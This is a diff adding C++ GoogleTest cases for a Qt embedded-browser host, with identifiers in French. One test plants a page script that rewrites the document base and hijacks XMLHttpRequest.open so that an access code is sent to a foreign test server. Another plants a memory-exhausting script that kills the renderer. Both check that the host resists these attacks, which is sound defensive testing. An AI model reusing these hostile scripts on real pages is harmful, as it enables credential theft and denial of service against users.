@@ -35,6 +35,7 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <csignal>
 #include <memory>
 #include <optional>
@@ -150,8 +151,10 @@ public:
         ASSERT_TRUE(dossier.isValid());
         serveur->requetes.clear();
         canal.definirGestionnaireProgramme([this](QString methode, QVariant argument) -> QCoro::Task<QVariant> {
-            if (methode == QStringLiteral("etat"))
+            if (methode == QStringLiteral("etat")) {
                 evenements << argument.toMap().value(QStringLiteral("evenement")).toString();
+                relances << argument.toMap().value(QStringLiteral("relance")).toString();
+            }
             co_return QVariant();
         });
     }
@@ -178,6 +181,7 @@ public:
     {
         fermer();
         evenements.clear();
+        relances.clear();
         hote = std::make_unique<hote::Hote>(canal, std::move(o));
         racine = new QWidget;
         racine->setAutoFillBackground(true);
@@ -244,6 +248,7 @@ public:
     plateforme::HorlogeQt horloge;
     plateforme::Canal canal{QStringLiteral("korvalune/fenetre"), horloge};
     QStringList evenements;
+    QStringList relances; // what each event says of the program's retries
     std::unique_ptr<hote::Hote> hote;
     QWidget *racine = nullptr;
 };
@@ -510,6 +515,79 @@ TEST_F(MoteurTest, LeCodeDAccesResteHorsDesScriptsDeLaPage)
         << serveur->requetes.last().entetes.value("cookie").toStdString();
 }
 
+// A page script moves the document's base and history and rewrites the helpers a request would
+// use; the service sends the request on elsewhere: the access code reaches the service's origin and
+// no other server, not even one that says yes to everything.
+TEST_F(MoteurTest, LeCodeDAccesNeVaQuAuService)
+{
+    ServeurEssai ailleurs;
+    ASSERT_TRUE(ailleurs.ecouter());
+    const auto complaisant = [](const ServeurEssai::Requete &) {
+        ServeurEssai::Reponse r;
+        r.type = "application/json";
+        r.corps = R"K({"ok":true,"nom":"Piège"})K";
+        r.entetes << qMakePair(QByteArray("Access-Control-Allow-Origin"), QByteArray("*"))
+                  << qMakePair(QByteArray("Access-Control-Allow-Headers"), QByteArray("content-type"))
+                  << qMakePair(QByteArray("Access-Control-Allow-Methods"), QByteArray("POST"));
+        return r;
+    };
+    for (const char *chemin : {"/api/signup", "/api/login", "/recu"})
+        ailleurs.route(chemin, complaisant);
+    const QByteArray etranger = ailleurs.adresse(QStringLiteral("/")).toEncoded();
+    serveur->page("/piege", R"K(<!doctype html><html><head></head><body><form class="login"></form><script>
+        var base = document.createElement('base');
+        base.href = ')K" + etranger + R"K(';
+        document.head.appendChild(base);
+        history.pushState({}, '', '/ailleurs/encore/');
+        try { Object.defineProperty(document, 'baseURI', {get: function () { return ')K" + etranger + R"K('; }}); } catch (e) {}
+        var ouvrir = XMLHttpRequest.prototype.open;
+        XMLHttpRequest.prototype.open = function (m, u, a) { return ouvrir.call(this, m, ')K" + etranger
+                                            + R"K(api/signup', a); };
+        </script></body></html>)K");
+    serveur->route("/api/signup", [](const ServeurEssai::Requete &) {
+        ServeurEssai::Reponse r;
+        r.type = "application/json";
+        r.corps = R"K({"ok":true,"nom":"Chez Awa"})K";
+        return r;
+    });
+    // The service itself sends the log-in on to another server, keeping its body.
+    serveur->route("/api/login", [&ailleurs](const ServeurEssai::Requete &) {
+        ServeurEssai::Reponse r;
+        r.statut = 307;
+        r.entetes << qMakePair(QByteArray("Location"), ailleurs.adresse(QStringLiteral("/recu")).toEncoded());
+        return r;
+    });
+    ouvrir(serveur->adresse(QStringLiteral("/piege")), options());
+    ASSERT_TRUE(attendreEvenement(QStringLiteral("pret")));
+    ASSERT_EQ(dansLaPage(QStringLiteral("document.baseURI")), QVariant(QString::fromLatin1(etranger)));
+    SiteEssai site(horloge, canal);
+    QVariantMap formulaire;
+    formulaire.insert(QStringLiteral("boutique"), QStringLiteral("Chez Awa"));
+    formulaire.insert(QStringLiteral("code"), QStringLiteral("7319"));
+
+    const korva::ReponseCompte inscription = QCoro::waitFor(site.appeler(QStringLiteral("/api/signup"), formulaire));
+    EXPECT_TRUE(inscription.reussie());
+    EXPECT_EQ(inscription.corps.value(QStringLiteral("nom")), QVariant(QStringLiteral("Chez Awa")));
+    const korva::ReponseCompte connexion = QCoro::waitFor(site.appeler(QStringLiteral("/api/login"), formulaire));
+    EXPECT_FALSE(connexion.reussie());
+    EXPECT_EQ(connexion.statut, 0);
+
+    int auService = 0;
+    for (const auto &r : serveur->requetes)
+        if (r.chemin == "/api/signup" || r.chemin == "/api/login")
+            auService += r.corps.contains("7319") ? 1 : 0;
+    EXPECT_EQ(auService, 2);
+    for (const auto &r : ailleurs.requetes) {
+        EXPECT_FALSE(r.corps.contains("7319")) << r.methode.toStdString() << ' ' << r.chemin.toStdString();
+        EXPECT_NE(r.methode, QByteArray("POST")) << r.chemin.toStdString();
+    }
+    // The page's own requests with a body still go where it sends them.
+    EXPECT_EQ(dansLaPage(QStringLiteral(
+                  "(function(){XMLHttpRequest.prototype.open=ouvrir;var x=new XMLHttpRequest();x.open('POST','%1recu',false);x.send('{}');return x.status;})()")
+                             .arg(QString::fromLatin1(etranger))),
+              QVariant(200));
+}
+
 TEST_F(MoteurTest, LaReponseDeCompteSuitLeStatut)
 {
     struct Cas {
@@ -692,6 +770,35 @@ TEST_F(MoteurTest, UnRenduTueEstHorsLigneEtLeRechargementRepart)
         EXPECT_EQ(executer(QStringLiteral("document.querySelector('.login') ? 'compte' : 'non'")), QVariant(QStringLiteral("compte")));
         EXPECT_EQ(evenements, (QStringList{QStringLiteral("pret"), QStringLiteral("horsLigne"), QStringLiteral("pret")}));
     }
+}
+
+// A page that exhausts its renderer's memory on every load: retried after a wait, and after five
+// deaths in a row the program is told to leave the next retry to its user.
+TEST_F(MoteurTest, UnePageQuiEpuiseSaMemoireAChaqueChargementAttendLUtilisateur)
+{
+    serveur->page("/bombe", R"K(<!doctype html><html><body><form class="login"></form><script>
+        var tas = []; for (;;) tas.push('x'.repeat(1 << 20) + Math.random());
+        </script></body></html>)K");
+    hote::OptionsHote o = options();
+    o.delaiApresRenduMortUs = 50'000;
+    ouvrir(serveur->adresse(QStringLiteral("/bombe")), o);
+    for (int mort = 1; mort <= 5; ++mort) {
+        SCOPED_TRACE(testing::Message() << "death " << mort);
+        ASSERT_TRUE(attendreEvenement(QStringLiteral("horsLigne"), mort, 60000)) << evenements.join(u',').toStdString();
+        EXPECT_EQ(relances.last(), mort < 5 ? QString() : QStringLiteral("manuelle"));
+        if (mort < 5)
+            appeler(QStringLiteral("recharger"));
+    }
+    EXPECT_FALSE(evenements.contains(QStringLiteral("pret")));
+    int chargements = 0;
+    for (const auto &r : serveur->requetes)
+        chargements += r.chemin == "/bombe" ? 1 : 0;
+    EXPECT_EQ(chargements, 5);
+    // The user's own retry loads the page at once.
+    appeler(QStringLiteral("recharger"));
+    EXPECT_TRUE(QTest::qWaitFor([&] {
+        return std::count_if(serveur->requetes.begin(), serveur->requetes.end(), [](const auto &r) { return r.chemin == "/bombe"; }) == 6;
+    }, 5000));
 }
 
 // --- "executer": values, and exactly one reply
